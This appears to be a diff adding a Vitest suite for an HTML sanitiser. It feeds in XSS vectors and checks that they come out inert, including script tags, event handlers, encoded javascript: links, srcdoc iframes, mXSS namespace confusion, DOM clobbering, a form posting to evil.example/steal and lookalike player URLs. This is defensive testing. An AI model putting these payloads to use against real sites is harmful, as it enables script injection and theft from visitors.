@@ -1,0 +1,172 @@
+import { describe, expect, it } from 'vitest'
+import { rimettiVirgoleSpecial } from './links'
+import { sanitizeContentFragment, sanitizeContentHtml } from './sanitize'
+
+function render(html: string): HTMLElement {
+  const box = document.createElement('div')
+  box.append(sanitizeContentFragment(html))
+  return box
+}
+
+const DANGEROUS_TAGS = 'script, style, link, meta, base, form, input, button, select, textarea, object, embed, svg, math, frame, frameset, template, video, audio, source'
+
+/** Nothing in the tree can run code, navigate the page or load from a foreign address. */
+function expectInert(box: HTMLElement): void {
+  expect(box.querySelectorAll(DANGEROUS_TAGS)).toHaveLength(0)
+  for (const el of box.querySelectorAll('*')) {
+    for (const name of el.getAttributeNames()) {
+      expect(name, `${el.localName}[${name}]`).not.toMatch(/^on|^(style|href|xlink:href|srcset|srcdoc|action|formaction|id|name|ping|poster|background)$/)
+    }
+    const link = el.getAttribute('data-goto-link')
+    if (link !== null) expect(link).toMatch(/^(https?:\/\/|mailto:|tel:|sms:|geo:|#!?\/)/)
+    const src = el.getAttribute('src')
+    if (src !== null) expect(src).not.toMatch(/^\s*(javascript|data|vbscript):|^\s*[/\\]{2}|\\/i)
+  }
+  for (const frame of box.querySelectorAll('iframe')) {
+    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation')
+  }
+}
+
+describe('hostile content HTML', () => {
+  it.each([
+    ['a script element', '<p>Ciao</p><script>window.__pwned = 1</script>', 'Ciao'],
+    ['an event handler on a picture', '<img src="x.png" onerror="window.__pwned = 1">', ''],
+    ['an svg with onload', '<svg onload="window.__pwned = 1"><circle r="5"/></svg>Testo', 'Testo'],
+    ['a script link', '<a href="javascript:window.__pwned = 1">qui</a>', 'qui'],
+    ['a script link with a tab reference', '<a href="java&#x09;script:window.__pwned = 1">qui</a>', 'qui'],
+    ['a script link with an entity-encoded colon', '<a href="javascript&colon;alert(1)">qui</a>', 'qui'],
+    ['a script link in capitals', '<a href=" JAVASCRIPT:alert(1)">qui</a>', 'qui'],
+    ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">qui</a>', 'qui'],
+    ['a protocol-relative link', '<a href="//evil.example/">qui</a>', 'qui'],
+    ['a backslash link', '<a href="\\\\evil.example">qui</a>', 'qui'],
+    ['a link with credentials that hides its host', '<a href="https://www.comune.fi.it@evil.example/">qui</a>', 'qui'],
+    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>Dopo', 'Dopo'],
+    ['an allowed player frame that also carries srcdoc', '<iframe src="https://www.youtube.com/embed/abc" srcdoc="<script>parent.__pwned=1</script>" onload="x()"></iframe>', ''],
+    ['a frame of a foreign site', '<iframe src="https://evil.example/embed/x"></iframe>', ''],
+    ['a form', '<form action="https://evil.example/steal"><input name="psw"><button formaction="javascript:x()">Invia</button></form>', 'Invia'],
+    ['a refresh meta element', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">Testo', 'Testo'],
+    ['a base element', '<base href="https://evil.example/"><a href="https://x.example/a">a</a>', 'a'],
+    ['a style attribute with a script url', '<p style="background:url(javascript:alert(1))">Testo</p>', 'Testo'],
+    ['a style element', '<style>body{background:url(javascript:alert(1))}</style>Testo', 'Testo'],
+    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Testo', 'Testo'],
+    ['a picture set pointing elsewhere', '<img src="a.png" srcset="https://evil.example/track.png 2x">', ''],
+    ['a protocol-relative picture', '<img src="//evil.example/track.png">', ''],
+    ['a backslash picture', '<img src="\\\\evil.example\\track.png">', ''],
+    ['a script picture', '<img src="javascript:alert(1)">', ''],
+    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
+    ['clobbering names', '<img name="cookie" id="location" src="a.png"><a name="body">x</a>', 'x'],
+    ['a namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
+    ['an unclosed comment breakout', '<p title="</p><img src=x onerror=alert(1)>">Testo</p>', 'Testo'],
+    ['a video with a poster elsewhere', '<video poster="https://evil.example/p.png" src="v.mp4"></video>Testo', 'Testo'],
+    ['a rewritten script link', rimettiVirgoleSpecial('<a href=&quot;javascript:alert(1)&quot;>qui</a>'), 'qui'],
+    ['a raw data attribute with a script address', '<span data-goto-link="javascript:alert(1)">qui</span>', 'qui'],
+  ])('%s is made inert', (_name, html, text) => {
+    const box = render(html)
+    expectInert(box)
+    expect(box.textContent?.trim()).toBe(text)
+  })
+
+  it('leaves no active address on a refused link', () => {
+    const box = render('<a target="_blank" href="javascript:alert(1)">qui</a>')
+    const a = box.querySelector('a')
+    expect(a?.getAttributeNames()).toEqual(['target'])
+    expect(a?.getAttribute('role')).toBeNull()
+  })
+
+  it('removes a frame whose address only pretends to be a player', () => {
+    for (const src of [
+      'http://www.youtube.com/embed/abc',
+      '//www.youtube.com/embed/abc',
+      'https://www.youtube.com.evil.example/embed/abc',
+      'https://evil.example/?https://www.youtube.com/embed/abc',
+      'https://user@www.youtube.com/embed/abc',
+      'https://www.youtube.com/watch?v=abc',
+      'https://www.youtube.com/embed/',
+      ' https://www.youtube.com/embed/abc',
+      'https://www.youtube.com\\@evil.example/embed/abc',
+      'javascript:alert(1)',
+    ]) {
+      expect(render(`<iframe src="${src}"></iframe>`).querySelector('iframe'), src).toBeNull()
+    }
+  })
+})
+
+describe('content that stays', () => {
+  it('keeps formatting, pictures, tables and link targets', () => {
+    const box = render(
+      '<h3>Orari</h3><p><b>Lun</b>–<em>Ven</em><br><u>9-13</u></p>' +
+        '<img src="img/phone_bottega.jpg" alt="La bottega" width="300">' +
+        '<img src="https://media.example/allegati/x/immagini/phone_a.jpg">' +
+        '<table border="1"><tr><th>Giorno</th><td colspan="2">Sabato</td></tr></table>' +
+        '<a target="_blank" href="https://www.comune.fi.it/">Comune</a>',
+    )
+    expectInert(box)
+    expect(box.querySelector('h3')?.textContent).toBe('Orari')
+    expect(box.querySelectorAll('b, em, u, br')).toHaveLength(4)
+    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
+      'img/phone_bottega.jpg',
+      'https://media.example/allegati/x/immagini/phone_a.jpg',
+    ])
+    expect(box.querySelector('img')?.getAttribute('alt')).toBe('La bottega')
+    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
+    const a = box.querySelector('a')
+    expect(a?.getAttribute('target')).toBe('_blank')
+    expect(a?.getAttribute('data-goto-link')).toBe('https://www.comune.fi.it/')
+    expect(a?.getAttribute('role')).toBe('link')
+    expect(a?.getAttribute('tabindex')).toBe('0')
+  })
+
+  it.each([
+    ['<i class=\'fa fa-bars\'></i>', 'fa fa-bars'],
+    ['<i class="fa fa-home fa-2x fa-fw"></i>', 'fa fa-home fa-2x fa-fw'],
+    ['<span class="fa fa-map-marker"></span>', 'fa fa-map-marker'],
+    // Only the icon classes survive: content cannot borrow the app's layout classes.
+    ['<i class="fa fa-bars app-overlay"></i>', 'fa fa-bars'],
+  ])('keeps icon markup %s', (html, classes) => {
+    expect(render(html).firstElementChild?.getAttribute('class')).toBe(classes)
+  })
+
+  it('drops the class of other elements', () => {
+    expect(render('<p class="vl-header fixed">x</p>').querySelector('p')?.hasAttribute('class')).toBe(false)
+  })
+
+  it.each([
+    ['mailto:info@botteghedoltrarno.example'],
+    ['tel:+390551234567'],
+    ['sms:+390551234567'],
+    ['geo:43.767,11.247'],
+    ['#!/14053'],
+    ['#/14067/3'],
+  ])('keeps a link to %s', (address) => {
+    expect(render(`<a href="${address}">x</a>`).querySelector('a')?.getAttribute('data-goto-link')).toBe(address)
+  })
+
+  it('keeps a link written in single quotes, moved out of href like the others', () => {
+    expect(render("<a href='https://x.example/'>x</a>").querySelector('a')?.getAttribute('data-goto-link')).toBe('https://x.example/')
+  })
+
+  it.each([
+    ['https://www.youtube.com/embed/dQw4w9WgXcQ', 'https://www.youtube.com/embed/dQw4w9WgXcQ'],
+    ['https://www.youtube-nocookie.com/embed/abc?rel=0', 'https://www.youtube-nocookie.com/embed/abc?rel=0'],
+    ['https://player.vimeo.com/video/76979871', 'https://player.vimeo.com/video/76979871'],
+  ])('keeps the player frame %s, sandboxed', (src, kept) => {
+    const frame = render(`<p>Video</p><iframe width="560" height="315" src="${src}" frameborder="0" allow="camera; microphone" allowfullscreen></iframe>`).querySelector('iframe')
+    expect(frame?.getAttribute('src')).toBe(kept)
+    expect(frame?.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation')
+    expect(frame?.hasAttribute('allowfullscreen')).toBe(true)
+    expect(frame?.getAttribute('allow')).toBe('autoplay; encrypted-media; fullscreen; picture-in-picture')
+    expect(frame?.getAttribute('width')).toBe('560')
+    expect(frame?.hasAttribute('frameborder')).toBe(false)
+  })
+
+  it('gives the same markup when sanitised twice', () => {
+    const html =
+      '<p>Testo <a target="_blank" href="https://x.example/">x</a> <i class="fa fa-home"></i></p><iframe src="https://player.vimeo.com/video/1"></iframe>'
+    const once = sanitizeContentHtml(html)
+    expect(sanitizeContentHtml(once)).toBe(once)
+  })
+
+  it.each([null, undefined, '', 42])('gives a text for %j', (input) => {
+    expect(typeof sanitizeContentHtml(input)).toBe('string')
+  })
+})
